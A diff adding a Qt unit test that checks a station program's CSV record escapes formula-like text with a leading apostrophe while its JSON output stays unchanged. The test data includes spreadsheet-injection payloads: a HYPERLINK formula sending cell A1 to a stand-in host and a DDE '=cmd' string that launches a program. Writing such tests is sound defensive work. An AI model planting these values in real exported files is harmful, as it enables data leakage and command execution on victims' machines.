@@ -97,6 +97,8 @@ private slots:
     void flagLinesOfTheTextReport();
     void recordLineKeepsItsColumns();
     void recordLineOfAnUnmeasuredCheck();
+    void recordTextNeverAFormula_data();
+    void recordTextNeverAFormula();
     void helpHasEveryExitStatus();
     void stablePortName_data();
     void stablePortName();
@@ -360,6 +362,62 @@ void TestCheck::recordLineOfAnUnmeasuredCheck() {
         QVERIFY2(fields[header.indexOf(column)].isEmpty(), column);
     }
     QCOMPARE(fields[header.indexOf("reset_held")], QString("yes"));
+}
+
+// No text cell of the record reads as a formula in a spreadsheet, whatever column it is
+// in and whoever wrote it: the program's own text (a reason that starts with a supply's
+// name) is marked as text, and reads back as it was.
+void TestCheck::recordTextNeverAFormula_data() {
+    QTest::addColumn<QString>("column");
+    QTest::addColumn<QString>("text");
+    QTest::newRow("reason, a supply first") << "reason"
+                                            << "+50V 55.400 V outside 42.000..55.000 V";
+    QTest::newRow("reason, the -5A supply") << "reason"
+                                            << "-5A -4.100 V outside -5.500..-4.500 V";
+    QTest::newRow("port") << "port"
+                          << "=HYPERLINK(\"http://x/\"&A1,\"open\")";
+    QTest::newRow("port by id") << "port_by_id"
+                                << "@SUM(A1:A9)";
+    QTest::newRow("variant") << "variant"
+                             << "=1+1";
+    QTest::newRow("limits version") << "limits_version"
+                                    << "+2026";
+    QTest::newRow("version") << "version"
+                             << "-1";
+    QTest::newRow("serial") << "serial"
+                            << "=cmd|' /C calc'!A0";
+    QTest::newRow("station") << "station"
+                             << "+bench";
+    QTest::newRow("operator") << "operator"
+                              << "@Ann";
+}
+
+void TestCheck::recordTextNeverAFormula() {
+    QFETCH(QString, column);
+    QFETCH(QString, text);
+    kzd::CheckContext context;
+    context.Port = "/dev/ttyUSB0";
+    context.Serial = "SN1";
+    kzd::CheckOutcome outcome{kzd::CheckVerdict::Fail, "Fault B set"};
+    const std::string value = text.toStdString();
+    std::string* const field = column == "reason"           ? &outcome.Reason
+                               : column == "port"           ? &context.Port
+                               : column == "port_by_id"     ? &context.PortById
+                               : column == "variant"        ? &context.FromFile.Variant
+                               : column == "limits_version" ? &context.FromFile.Version
+                               : column == "version"        ? &context.Version
+                               : column == "serial"         ? &context.Serial
+                               : column == "station"        ? &context.Station
+                                                            : &context.Operator;
+    *field = value;
+    const QStringList header = CsvFields(QString::fromStdString(kzd::RecordHeader()).trimmed());
+    const QStringList fields = CsvFields(
+        QString::fromStdString(kzd::RecordLine(context, kzd::CheckResult{}, outcome)).trimmed());
+    QCOMPARE(fields.size(), header.size());
+    QCOMPARE(fields[header.indexOf(column)], "'" + text);
+    // The JSON says it as it is.
+    const QString json = QString::fromStdString(kzd::CheckJson(context, {}, outcome));
+    QVERIFY2(!json.contains("'" + text), qPrintable(json));
 }
 
 void TestCheck::helpHasEveryExitStatus() {
